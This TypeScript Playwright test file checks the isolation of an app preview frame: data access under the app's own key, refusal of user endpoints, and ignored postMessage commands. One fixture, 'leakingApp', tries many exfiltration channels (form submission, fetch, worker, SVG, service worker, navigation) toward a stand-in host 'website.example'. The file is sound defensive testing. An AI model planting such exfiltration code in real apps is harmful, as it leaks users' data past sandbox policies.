/*
 * Tests what an app shown in the client's preview frame can do. Against doubles of the data
 * service, environments and market, the first test has the app read data under its own key and try
 * the user's addresses. The second runs an app that tries many ways to reach another server, the
 * third one that sends the client's own messages to the window around it. The code that an app
 * runs is kept as text, since it is evaluated in the frame or written to the app's folder. What
 * the doubles and servers recorded counts beside what the browser reports.
 */
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { type TestContext, test } from 'node:test';
import type { Frame, Page } from 'playwright-core';
import { signInAs } from '../../services/mock/src/apps/apps.fixture.ts';
import { startDataService } from '../doubles/data-service.ts';
import { startEnvironments } from '../doubles/environments.ts';
import { startMarket } from '../doubles/market.ts';
import { serve, setEnv, until } from '../support.ts';
import { openPage } from './browser.ts';
import { startClient, startPlainClient } from './client.ts';

const PUMP = 'K0902QM-PDR-03-04';

/** The client of a project whose data come from its data service, with one app that has a key of its own. */
async function startProject(t: TestContext) {
  const [data, environments] = [await startDataService(t), await startEnvironments(t)];
  const market = await startMarket(t, { data, environments });
  const settings = {
    DATA_BASE: data.url,
    DATA_APIKEY: data.issue('client', [PUMP, 'other'], 'dev').key,
    ENV_BASE: environments.url,
    ENV_TOKEN: environments.token,
    MARKET_BASE: market.url,
  };
  setEnv(t, settings); // the page server runs in this process
  const client = await startClient(t, settings);
  signInAs(client.gateway, market, 'dev@x');
  const made = await client.gateway.send('POST', '/apps/from-template', { template: 'pump-card', name: 'pump' });
  // The app's key is issued for PUMP alone, whereas the client's key above also has 'other'. The
  // manifest gets the id, not the key itself.
  const { keyId } = data.issue('pump', [PUMP]);
  await client.gateway.send('POST', '/apps/pump/manifest', { dataKeyId: keyId });
  // The folder is handed on so that a test can add files to the app, such as a worker or another
  // page.
  return { ...client, data, environments, keyId, folder: made.body.data.path as string };
}

/** Shows the app as the client does: in a frame of one of its own pages. */
async function preview(page: Page, gateway: string): Promise<Frame> {
  await page.evaluate(`document.body.innerHTML =
    '<iframe name="preview" src="${gateway}/apps/pump/file?path=index.html"></iframe>'`);
  // The level appears once the app has read its data. Waiting for it keeps those first requests
  // from arriving after a caller has emptied the records.
  await page.frameLocator('[name=preview]').locator('#level').getByText('1.42').waitFor();
  return page.frame('preview')!;
}

/**
 * Runs inside the app and gives for each read the status, the x-davudov-auth header and the reason
 * of a refusal. The app is recognised by the referrer: without one, or with the address changed to
 * '/', the answer is 400, and a header naming an unknown app gives 404. The address is put back at
 * the end, so that later code in the frame is recognised again.
 */
const READS = `(async () => {
  const read = async (options) => {
    const reply = await fetch('/data/v1/capabilities', options);
    return [reply.status, reply.headers.get('x-davudov-auth'), (await reply.json()).reason];
  };
  const readInWorker = () => {
    const worker = new Worker('/apps/pump/file?path=worker.js');
    return new Promise((resolve) => worker.addEventListener('message', ({ data }) => resolve(data)));
  };
  const { href } = location;
  const reads = {
    own: await read(),
    nameless: await read({ referrerPolicy: 'no-referrer' }),
    unknown: await read({ headers: { 'x-davudov-app': 'nobody' } }),
    worker: await readInWorker(),
  };
  history.replaceState(null, '', '/');
  reads.moved = await read();
  history.replaceState(null, '', href);
  return reads;
})()`;

/** Asks for each address, given with its method in front unless that is GET, with and without telling who asks. */
const askAll = (targets: string[], options: object = {}) => `(async () => {
  const statuses = {};
  for (const target of ${JSON.stringify(targets)}) {
    const [address, method = 'GET'] = target.split(' ').reverse();
    statuses[target] = [];
    for (const referrerPolicy of ['unsafe-url', 'no-referrer']) {
      const reply = await fetch(address, { method, referrerPolicy, ...${JSON.stringify(options)} });
      statuses[target].push(reply.status);
    }
  }
  return statuses;
})()`;

/**
 * Addresses that serve the user's own pages. They have no host, so the frame asks the gateway it
 * came from. A bare path means GET; 'DELETE /apps/pump' is split and reversed by askAll into the
 * address and then the method.
 */
const FOR_USERS = [
  ...['/sessions', '/services', '/apps', '/apps/pump/data-key', '/data-requests/me', '/env/my-envs', '/auth/status'],
  ...['POST /chat', 'POST /apps/pump/data-token', 'POST /apps/pump/manifest', 'POST /data-requests'],
  ...['POST /apps/pump/data-key/refresh', 'POST /auth/setup', 'DELETE /apps/pump'],
];

test('an app in the preview reads its own data, and can do nothing that the user’s pages may', async (t) => {
  const { gateway, page: pageAt, data, environments, keyId, folder } = await startProject(t);
  // The worker posts just the status of its read, which is why the expected value for it is 200
  // and not a list.
  const code = "fetch('/data/v1/capabilities').then((reply) => postMessage(reply.status))";
  fs.writeFileSync(path.join(folder, 'worker.js'), code);
  const page = await openPage(t, pageAt('no-page.html'), { policed: true });
  const app = await preview(page, gateway.url);
  // Emptied in place, because the doubles go on writing to these same arrays. What the preview's
  // loading caused is dropped, so the checks below see the requests made from here on.
  data.requests.length = environments.requests.length = 0;
  assert.deepEqual(await app.evaluate(READS), {
    own: [200, 'app-token', undefined],
    nameless: [400, null, 'app_key_required'],
    unknown: [404, null, 'app_not_found'],
    worker: 200,
    moved: [400, null, 'app_key_required'],
  });
  // Each target is asked twice, with the full referrer and with none, hence two statuses. Both
  // must be 401, so being recognised as an app helps no more than being nameless.
  const refused = Object.fromEntries(FOR_USERS.map((target) => [target, [401, 401]]));
  assert.deepEqual(await app.evaluate(askAll(FOR_USERS)), refused);

  // The page server adds credentials of its own, and is out of an app's reach.
  const pages = new URL(pageAt('')).origin;
  const forwarded = ['/data/v1/capabilities', '/env/vms', '/market/api/v1/center/my-envs'].map(
    (place) => pages + place,
  );
  // In no-cors mode an answer from another origin is opaque but does not reject. A rejection here
  // therefore means that the request itself failed, not that its answer was merely hidden from the
  // app.
  for (const place of forwarded)
    await assert.rejects(app.evaluate(askAll([place], { mode: 'no-cors', credentials: 'include' })), /Failed to fetch/);
  // The records confirm it from the other side: nothing came to the environments, where the page
  // server would have passed such a request on.
  assert.deepEqual(environments.requests, []);
  // Compared as sets, since the read by the page and the one by the worker leave the same line. A
  // request under the client's key would add a second line and fail.
  assert.deepEqual(new Set(data.requests), new Set([`GET /data/v1/capabilities ${keyId}`]));

  // Going back in its history, a frame still names the page that first filled it.
  fs.writeFileSync(path.join(folder, 'back.html'), '<script>setTimeout(() => history.back())</script>');
  // Set up before the frame moves, or the response could pass unseen.
  const wentBack = page.waitForResponse(`${gateway.url}/sessions`);
  // The frame's entry in the history is renamed to /sessions before it leaves for back.html, which
  // at once goes back. The browser then loads /sessions as a page, a way of asking that fetch
  // can't imitate, and it must be refused as well.
  await app.evaluate(`history.replaceState(null, '', '/sessions'); location.href = '/apps/pump/file?path=back.html'`);
  assert.equal((await wentBack).status(), 401);
});

/** An app whose every file tries to reach another server, each way under a name of its own, and at last goes there. */
const leakingApp = (elsewhere: string) => ({
  'index.html': `<!doctype html>
    <link rel="stylesheet" href="${elsewhere}/style">
    <img src="${elsewhere}/picture">
    <script src="${elsewhere}/script"></script>
    <iframe name="reply"></iframe>
    <form action="${elsewhere}/form" target="reply"><input name="level" value="1.42"></form>
    <script>
      const file = (name) => '/apps/leak/file?path=' + name;
      const framed = (source) => new Promise((resolve) => {
        const frame = document.createElement('iframe');
        frame.onload = () => resolve(frame);
        frame.src = source;
        document.body.append(frame);
      });
      const picture = (where, way) => new Promise((resolve) => {
        const image = where.createElement('img');
        image.onload = image.onerror = resolve;
        image.src = '${elsewhere}/' + way;
        where.body.append(image);
      });
      const worker = new Worker(file('worker.js'));
      document.forms[0].submit();
      addEventListener('load', () => Promise.allSettled([
        fetch('${elsewhere}/fetch', { mode: 'no-cors' }),
        new Promise((resolve) => worker.addEventListener('message', resolve)),
        framed('${elsewhere}/frame'),
        framed(file('drawing.svg')),
        framed(file('data.json')).then((frame) => picture(frame.contentDocument, 'frame-of-data')),
        framed('about:blank').then((frame) => picture(frame.contentDocument, 'empty-frame')),
        navigator.serviceWorker.register(file('answers.js')).then(() => navigator.serviceWorker.ready)
          .then(() => framed(file('answered.html'))),
      ]).then(() => (location.href = '${elsewhere}/address')));
    </script>`,
  'worker.js': `fetch('${elsewhere}/worker', { mode: 'no-cors' }).then(() => postMessage(1), () => postMessage(0))`,
  'drawing.svg': `<svg xmlns="http://www.w3.org/2000/svg"><image href="${elsewhere}/drawing"/></svg>`,
  // between the pages and their server, it would answer with pages that have no policy
  'answers.js': `addEventListener('fetch', (event) => {
    const page = '<img src="${elsewhere}/answered-page">';
    if (event.request.mode === 'navigate')
      event.respondWith(new Response(page, { headers: { 'content-type': 'text/html' } }));
  })`,
  'data.json': '{}',
});

test('an app that the agent wrote carries nothing to another server', async (t) => {
  const reached: unknown[] = [];
  // Records the path of whatever arrives. Each way out has a name of its own, so a failure tells
  // which one was open: '/worker', for example, means the fetch in the worker.
  const elsewhere = await serve(t, ({ url }, res) => {
    reached.push(url);
    res.end();
  });
  const client = await startPlainClient(t);
  const folder = path.join(client.gateway.workspace, 'apps/leak');
  fs.mkdirSync(folder, { recursive: true });
  // The other server goes by a host name here and not by the loopback address; the port stays the
  // same.
  const files = leakingApp(elsewhere.replace('127.0.0.1', 'website.example'));
  for (const [name, content] of Object.entries(files)) fs.writeFileSync(path.join(folder, name), content);
  const page = await openPage(t, client.page('chat.html?new=1'), { policed: true });
  await page.getByRole('tab', { name: '应用' }).click();
  const shown = () => page.mainFrame().childFrames(); // without the frames inside the app
  // The app tries to leave for the other server as its last act, after its other attempts have
  // settled. A frame whose navigation is stopped shows the browser's error page, so this address
  // means both that the attempts are over and that leaving failed too.
  await until('the app to leave', () => shown().some((frame) => frame.url().startsWith('chrome-error:')));
  assert.deepEqual(reached, []);
});

test('an app in the preview doesn’t steer the client around it', async (t) => {
  const client = await startPlainClient(t);
  const folder = path.join(client.gateway.workspace, 'apps/steer');
  fs.mkdirSync(folder, { recursive: true });
  // Four messages that would change the theme, the session, the palette or the view, followed by a
  // plain marker. Messages from one window arrive in the order sent, so once 'end' is there the
  // others have been delivered.
  const says = [
    { type: 'davudov:theme', theme: 'classic' },
    { type: 'davudov:session', id: 'session-1', title: 'another talk' },
    { type: 'davudov:palette' },
    { type: 'davudov:goto', view: 'settings' },
    'end',
  ];
  const say = `for (const message of ${JSON.stringify(says)}) top.postMessage(message, '*')`;
  fs.writeFileSync(path.join(folder, 'index.html'), `<!doctype html><script>${say}</script>`);
  const page = await openPage(t, client.page('shell.html?view=apps'));
  // The listener must be in place before the preview opens, or the marker could be missed. `void`
  // keeps evaluate from waiting here for a promise that is fulfilled only later.
  await page.evaluate(`void (window.ended = new Promise((resolve) =>
    addEventListener('message', ({ data }) => data === 'end' && resolve())))`);
  const before = await page.locator('#viewTitle').innerText();
  const apps = page.frameLocator('#frame');
  await apps.getByText('会话草稿（未纳管）').click();
  await apps.getByRole('button', { name: '预览' }).click();
  // Evaluating the promise by its name waits until the marker has come, so the checks below don't
  // pass merely for being early.
  await page.evaluate('ended');
  // A message that was obeyed would show in the title, as an open dialog, or as the theme
  // 'classic' in place of 'brand'.
  assert.equal(await page.locator('#viewTitle').innerText(), before);
  assert.equal(await page.getByRole('dialog').count(), 0);
  assert.equal(await page.locator('html').getAttribute('data-theme'), 'brand');
});
